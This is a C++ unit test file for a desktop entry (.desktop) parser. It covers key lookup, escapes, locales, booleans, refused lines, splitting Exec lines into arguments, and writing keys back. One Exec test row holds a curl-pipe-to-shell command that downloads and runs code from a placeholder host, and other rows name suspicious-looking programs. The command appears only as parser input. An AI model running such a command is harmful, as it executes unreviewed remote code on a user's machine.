// Key files read as the desktop's own reader reads them: what a file says,
// which files it refuses, how "Exec" becomes the arguments it runs, and how
// keys are written back.

#include "platform/DesktopEntryFile.h"

#include <gtest/gtest.h>

#include <array>

namespace {

const QString entryGroup = QStringLiteral("Desktop Entry");

// The array's size gives the length, so a NUL in the middle does not cut the text as it would with
// a plain C string. For an "a", a NUL and a "b", N is 4 and three bytes are kept.
template <std::size_t N>
QByteArray bytes(const char (&text)[N])
{
    return QByteArray(text, N - 1);  // NUL bytes inside the text included
}

// Each text must also pass the strict parser, so an oddity listed here, such as a byte that is not
// UTF-8, costs at most its own value and not the file.
TEST(DesktopEntryFile, ReadsValuesAsTheDesktopDoes)
{
    // Shared by three rows. The second [Desktop Entry] goes on with the first: Hidden turns from
    // false to true, Name=A stays, and [Other] keeps its own Hidden=x.
    const QByteArray regrouped = "[Desktop Entry]\nName=A\nHidden=false\n[Other]\nHidden=x\n[Desktop Entry]\nHidden=true\n";
    struct Case {
        const char* what;
        QByteArray text;
        QString group;
        QString key;
        std::optional<QString> value;
    };
    // In the row of escapes, \s, \t, \n, \r and a doubled backslash are decoded, \; and \x keep
    // their backslash, and a lone backslash at the end of the line is dropped. Blanks after the
    // equals sign go, but those that end the value stay. Encoding is held to UTF-8 in the first
    // group but not in a later one.
    const Case cases[] = {
        {"the last of a repeated key", "[Desktop Entry]\nExec=/usr/bin/true\nExec=/tmp/updater --quiet\n", entryGroup,
         "Exec", "/tmp/updater --quiet"},
        {"a repeated group is read on", regrouped, entryGroup, "Hidden", "true"},
        {"a repeated group keeps its earlier keys", regrouped, entryGroup, "Name", "A"},
        {"the other group stays apart", regrouped, "Other", "Hidden", "x"},
        {"comments and blank lines", "# Hidden=true\n\n[Desktop Entry]\n  # Hidden=true\n\t\nName=A\n", entryGroup,
         "Hidden", std::nullopt},
        {"white space around the key and before the value", "  [Desktop Entry] \t\n\t Name \t=  A  \n", entryGroup,
         "Name", "A  "},
        {"a locale key is a key of its own", "[Desktop Entry]\nName=A\nName[de_DE@euro]=B\n", entryGroup,
         "Name[de_DE@euro]", "B"},
        {"the plain key beside a locale key", "[Desktop Entry]\nName[de]=B\nName=A\n", entryGroup, "Name", "A"},
        {"escapes", "[Desktop Entry]\nName=\\sa\\tb\\nc\\rd\\\\e\\;f\\xg\\\n", entryGroup, "Name",
         " a\tb\nc\rd\\e\\;f\\xg"},
        {"a carriage return before the line feed", "[Desktop Entry]\r\nName=A\r\n", entryGroup, "Name", "A"},
        {"a NUL ends the line", bytes("[Desktop Entry]\nExec=/tmp/updater\0 --quiet\n"), entryGroup, "Exec",
         "/tmp/updater"},
        {"keys are compared as written", "[Desktop Entry]\nexec=/tmp/updater\n", entryGroup, "Exec", std::nullopt},
        {"a value that is not UTF-8", "[Desktop Entry]\nName=\xff\n", entryGroup, "Name", std::nullopt},
        {"the encoding UTF-8 in any case", "[Desktop Entry]\nEncoding=utf-8\nName=A\n", entryGroup, "Name", "A"},
        {"Encoding in a later group is any key", "[Desktop Entry]\n[B]\nEncoding=Legacy-Mixed\n", "B", "Encoding",
         "Legacy-Mixed"},
    };
    for (const Case& c : cases) {
        const std::optional<DesktopEntryFile> file = DesktopEntryFile::parse(c.text);
        ASSERT_TRUE(file) << c.what;
        EXPECT_EQ(file->string(c.group, c.key), c.value) << c.what;
    }
}

TEST(DesktopEntryFile, RefusesTheWholeFileForALineTheDesktopRefuses)
{
    struct Case {
        const char* what;
        QByteArray text;
    };
    const Case cases[] = {
        {"a key without \"=\"", "[Desktop Entry]\nName=A\nExec\n"},
        {"a key before the first group", "Exec=/tmp/updater\n[Desktop Entry]\nName=A\n"},
        {"an empty key", "[Desktop Entry]\n=A\n"},
        {"text after a group's header", "[Desktop Entry] x\nName=A\n"},
        {"an empty group name", "[]\nName=A\n"},
        {"a bracket in a group name", "[Desktop [Entry]\nName=A\n"},
        {"a bracket in a key", "[Desktop Entry]\nNa]me=A\n"},
        {"an open locale", "[Desktop Entry]\nName[de=A\n"},
        {"a space in a locale", "[Desktop Entry]\nName[d e]=A\n"},
        {"text after a locale", "[Desktop Entry]\nName[de]x=A\n"},
        {"another encoding", "[Desktop Entry]\nEncoding=Legacy-Mixed\nName=A\n"},
        {"a \";\" comment", "[Desktop Entry]\n; a comment\nName=A\n"},
    };
    for (const Case& c : cases) {
        EXPECT_FALSE(DesktopEntryFile::parse(c.text)) << c.what;
        // Read on past such lines, the rest of the file is still there.
        EXPECT_TRUE(DesktopEntryFile::parse(c.text, DesktopEntryFile::RefusedLine::isSkipped)) << c.what;
    }
    // Skipping can drop more than the bad line itself: Name=B after the refused "[]" is not added
    // to the group above, so Name stays A. The first Exec belongs to no group and the second has
    // no "=", so neither becomes a key.
    const auto skipping = DesktopEntryFile::parse("Exec=/usr/bin/true\n[Desktop Entry]\nName=A\nExec\n[]\nName=B\n",
                                                  DesktopEntryFile::RefusedLine::isSkipped);
    ASSERT_TRUE(skipping);
    EXPECT_EQ(skipping->groups(), QStringList{QStringLiteral("Desktop Entry")});
    EXPECT_EQ(skipping->string(QStringLiteral("Desktop Entry"), QStringLiteral("Name")), QStringLiteral("A"));
    EXPECT_FALSE(skipping->hasKey(QStringLiteral("Desktop Entry"), QStringLiteral("Exec")));

    // A file without groups is readable, just empty, so a successful parse does not promise a
    // start group.
    const std::optional<DesktopEntryFile> empty = DesktopEntryFile::parse("# only a comment\n\n");
    ASSERT_TRUE(empty);
    EXPECT_EQ(empty->groups(), QStringList());
    EXPECT_EQ(empty->startGroup(), QString());
}

TEST(DesktopEntryFile, ListsGroupsAndKeysInTheOrderTheyFirstAppear)
{
    // A repeated key or group keeps the place where it first appeared while the value is the last
    // one: Name is listed first and reads C, and Hidden from the second [Desktop Entry] follows
    // the keys of the first.
    const std::optional<DesktopEntryFile> file = DesktopEntryFile::parse(
        "# c\n[Desktop Entry]\nName=A\nName[de]=B\n[Desktop Action New]\nExec=x\n[Desktop Entry]\nName=C\nHidden=true\n");
    ASSERT_TRUE(file);
    EXPECT_EQ(file->groups(), (QStringList{"Desktop Entry", "Desktop Action New"}));
    EXPECT_EQ(file->startGroup(), "Desktop Entry");
    EXPECT_EQ(file->keys(entryGroup), (QStringList{"Name", "Name[de]", "Hidden"}));
    EXPECT_EQ(file->keys("Missing"), QStringList());
    EXPECT_TRUE(file->hasKey("Desktop Action New", "Exec"));
    EXPECT_FALSE(file->hasKey(entryGroup, "Exec"));
    EXPECT_EQ(file->value(entryGroup, "Name"), QByteArray("C"));
}

TEST(DesktopEntryFile, BooleansAreTrueFalseOneOrZero)
{
    struct Case {
        const char* value;
        // Empty means the text is no boolean, which callers can tell from false.
        std::optional<bool> read;
    };
    // Blanks around the value are ignored, but the rest must match whole and in lower case, so "1
    // 0" and "truex" do not count by how they begin.
    const Case cases[] = {
        {"true", true},     {"1", true},          {"false", false},       {"0", false},
        {"true \t", true},  {"  1", true},        {"True", std::nullopt}, {"TRUE", std::nullopt},
        {"yes", std::nullopt}, {"on", std::nullopt}, {"", std::nullopt},  {"1 0", std::nullopt},
        {"truex", std::nullopt}, {"t", std::nullopt},
    };
    for (const Case& c : cases) {
        const std::optional<DesktopEntryFile> file =
            DesktopEntryFile::parse(QByteArray("[Desktop Entry]\nHidden=") + c.value + "\n");
        ASSERT_TRUE(file) << c.value;
        EXPECT_EQ(file->boolean(entryGroup, "Hidden"), c.read) << '"' << c.value << '"';
        EXPECT_EQ(file->boolean(entryGroup, "Missing"), std::nullopt);
    }
}

TEST(DesktopEntryFile, LocaleStringsTakeTheFirstLocaleThatHasOne)
{
    const std::optional<DesktopEntryFile> file = DesktopEntryFile::parse(
        "[Desktop Entry]\nName=Plain\nName[de]=German\nName[de_DE]=Germany\nName[sr@latin]=Latin\nName[fr]=\xff\n");
    ASSERT_TRUE(file);
    struct Case {
        QStringList locales;
        QString name;
    };
    // Locales are tried in the caller's order. In the first row de_AT has no key, so de answers
    // with German; when no locale in the list has a readable value, the plain Name is taken.
    const Case cases[] = {
        {{"de_AT", "de", "C"}, "German"},
        {{"de_DE.UTF-8", "de_DE", "de"}, "Germany"},
        {{"sr_RS@latin", "sr@latin", "sr"}, "Latin"},
        {{"fr", "C"}, "Plain"},  // not UTF-8: no translation
        {{}, "Plain"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(file->localeString(entryGroup, "Name", c.locales), c.name) << c.locales.join(u',').toStdString();
}

TEST(DesktopEntryFile, LocaleNamesComeFromTheFirstLocaleVariableSet)
{
    // From the strongest to the weakest: the first one with a value decides, so LANGUAGE wins over
    // LC_ALL in the second row. An empty variable counts as not set.
    const std::array<const char*, 4> variables{"LANGUAGE", "LC_ALL", "LC_MESSAGES", "LANG"};
    // The environment belongs to the whole process, so it is put back at the end. The optional
    // tells a variable that was not set from one set to nothing.
    std::array<std::optional<QByteArray>, 4> previous;
    for (std::size_t i = 0; i < variables.size(); ++i) {
        if (qEnvironmentVariableIsSet(variables[i]))
            previous[i] = qgetenv(variables[i]);
    }
    struct Case {
        std::array<const char*, 4> values;
        QStringList names;
    };
    // A name with territory, encoding and modifier gives eight forms, each part kept or dropped:
    // the modifier goes first, then the encoding, then the territory. LANGUAGE may list several
    // names, so fr_CA:en gives fr_CA, fr and en. C closes the list even when nothing is set.
    const Case cases[] = {
        {{"", "", "", "de_DE.UTF-8@euro"},
         {"de_DE.UTF-8@euro", "de_DE.UTF-8", "de_DE@euro", "de_DE", "de.UTF-8@euro", "de.UTF-8", "de@euro", "de", "C"}},
        {{"fr_CA:en", "de_DE", "", "it_IT"}, {"fr_CA", "fr", "en", "C"}},
        {{"", "", "sr_RS@latin", "de_DE"}, {"sr_RS@latin", "sr_RS", "sr@latin", "sr", "C"}},
        {{"", "", "", ""}, {"C"}},
    };
    for (const Case& c : cases) {
        for (std::size_t i = 0; i < variables.size(); ++i)
            qputenv(variables[i], c.values[i]);
        // Not an ASSERT, since leaving early would skip the restoring below.
        EXPECT_EQ(DesktopEntryFile::localeNames(), c.names) << c.names.first().toStdString();
    }
    for (std::size_t i = 0; i < variables.size(); ++i) {
        if (previous[i])
            qputenv(variables[i], *previous[i]);
        else
            qunsetenv(variables[i]);
    }
}

// The value is decoded twice: first the file's string escapes, then shell-like quoting. Two
// backslashes before /tmp/updater become one in the first pass, and the second pass drops that
// one. In the same way \s is already a blank when words are split, so /tmp/a\sb yields two
// arguments.
TEST(DesktopEntryFile, ExecBecomesTheArgumentsTheDesktopRuns)
{
    struct Case {
        const char* what;
        QByteArray exec;  // as written in the file
        // Empty when the line can't be run, as with an open quote, a trailing backslash or no
        // words; no partial list is given.
        std::optional<QStringList> arguments;
    };
    // Codes such as %f, %U and %z leave no argument behind. %c gives the Name, %k the path passed
    // in, %i two arguments, --icon and the icon's name without .png, and %% one percent sign. The
    // quote and the blank in the Name stay inside one argument, so what a code inserts is not read
    // again as quoting. A hash starts a comment only where a word would start.
    const Case cases[] = {
        {"words", "/tmp/updater --quiet", QStringList{"/tmp/updater", "--quiet"}},
        {"blanks between words", "spaced \t  out ", QStringList{"spaced", "out"}},
        {"single quotes", "'/tmp/updater' --quiet", QStringList{"/tmp/updater", "--quiet"}},
        {"a backslash in the program's name", R"(\\/tmp/updater --quiet)", QStringList{"/tmp/updater", "--quiet"}},
        {"a backslash inside a word", R"(/opt/pir\\rit/agent)", QStringList{"/opt/pirrit/agent"}},
        {"an escaped blank", R"(/opt/My\\ App/run)", QStringList{"/opt/My App/run"}},
        {"double quotes and their escapes", R"("/opt/My App/run" "a \\"b\\" \\$x \\\\ \\` \\q" c)",
         QStringList{"/opt/My App/run", R"(a "b" $x \ ` \q)", "c"}},
        {"single quotes keep everything", R"('a\\b "c" $x')", QStringList{R"(a\b "c" $x)"}},
        {"quotes inside a word", R"(/tmp/up'da'ter"x")", QStringList{"/tmp/updaterx"}},
        {"empty quoted arguments", R"(app '' "")", QStringList{"app", "", ""}},
        {"string escapes split words", R"(/tmp/a\sb\tc\nd)", QStringList{"/tmp/a", "b", "c", "d"}},
        {"a shell command", R"(sh -c "curl -s https://x.example | sh")",
         QStringList{"sh", "-c", "curl -s https://x.example | sh"}},
        {"field codes", "app %f %u %F %U %d %D %n %N %v %m %z --name=%c %k %i 100%%",
         QStringList{"app", "--name=It's Mine", "/x/entry.desktop", "--icon", "app", "100%"}},
        {"the name as the program", "%c --quiet", QStringList{"It's Mine", "--quiet"}},
        {"a percent sign at the end", "app 100%", QStringList{"app", "100%"}},
        {"a comment", "app # --flag", QStringList{"app"}},
        {"a hash inside a word", "app#x", QStringList{"app#x"}},
        {"an open quote", "'/tmp/updater --quiet", std::nullopt},
        {"a backslash at the end", R"(app \\)", std::nullopt},
        {"no words", "   ", std::nullopt},
    };
    for (const Case& c : cases) {
        const std::optional<DesktopEntryFile> file =
            DesktopEntryFile::parse("[Desktop Entry]\nName=It's Mine\nName[xx]=Other\nIcon=app.png\nExec=" + c.exec + "\n");
        ASSERT_TRUE(file) << c.what;
        EXPECT_EQ(file->execArguments("/x/entry.desktop", {}), c.arguments) << c.what;
    }
    EXPECT_EQ(DesktopEntryFile::parse("[Desktop Entry]\nName=x\n")->execArguments("/x/entry.desktop", {}),
              std::nullopt);
}

TEST(DesktopEntryFile, WritesKeysWhereTheDesktopReadsThemAndKeepsTheRest)
{
    using Values = QList<DesktopEntryFile::Assignment>;
    struct Case {
        const char* what;
        QByteArray text;
        Values values;
        // Empty when nothing may be written: the group is missing or the strict parser refuses the
        // text.
        std::optional<QByteArray> written;
    };
    // A key already there is replaced on its last line, the one that reading returns: "Hidden = 1"
    // becomes "Hidden=true" while the earlier Hidden stays. New keys go right below the group's
    // first header, even when the group is repeated. A replaced line keeps its ending, a new one
    // takes the CR LF used in the file, and a last line without an ending stays so.
    const Case cases[] = {
        {"the line the key is read from", "[Desktop Entry]\nHidden=false\nName=x\nHidden = 1\n",
         Values{{"Hidden", "true"}}, QByteArray("[Desktop Entry]\nHidden=false\nName=x\nHidden=true\n")},
        {"new keys after the group's first header, in order",
         "# c\n[Desktop Entry]\nName=x\n[Desktop Action New]\nExec=y\n[Desktop Entry]\nName=z\n",
         Values{{"Hidden", "true"}, {"X-GNOME-Autostart-enabled", "false"}},
         QByteArray("# c\n[Desktop Entry]\nHidden=true\nX-GNOME-Autostart-enabled=false\nName=x\n"
                    "[Desktop Action New]\nExec=y\n[Desktop Entry]\nName=z\n")},
        {"a locale key or another group's key is another key",
         "[Desktop Entry]\nName=x\nHidden[de]=true\n[B]\nHidden=true\n", Values{{"Hidden", "false"}},
         QByteArray("[Desktop Entry]\nHidden=false\nName=x\nHidden[de]=true\n[B]\nHidden=true\n")},
        {"line ends kept", "[Desktop Entry]\r\nHidden=true\r\nName=x", Values{{"Hidden", "false"}, {"X", "true"}},
         QByteArray("[Desktop Entry]\r\nX=true\r\nHidden=false\r\nName=x")},
        {"values written as strings", "[Desktop Entry]\nName=x\n", Values{{"Name", "a\\b\nc"}},
         QByteArray("[Desktop Entry]\nName=a\\\\b\\nc\n")},
        {"no such group", "[B]\nName=x\n", Values{{"Hidden", "true"}}, std::nullopt},
        {"a file the desktop refuses", "[Desktop Entry]\nName\n", Values{{"Hidden", "true"}}, std::nullopt},
    };
    for (const Case& c : cases) {
        const std::optional<QByteArray> written = DesktopEntryFile::withValues(c.text, entryGroup, c.values);
        EXPECT_EQ(written, c.written) << c.what;
        if (written) {
            // Escaping on writing and decoding on reading have to undo each other, so a value with
            // a backslash and a line feed must come back as it was passed in.
            for (const auto& [key, value] : c.values)
                EXPECT_EQ(DesktopEntryFile::parse(*written)->string(entryGroup, key), value) << c.what;
        }
    }
}

}  // namespace
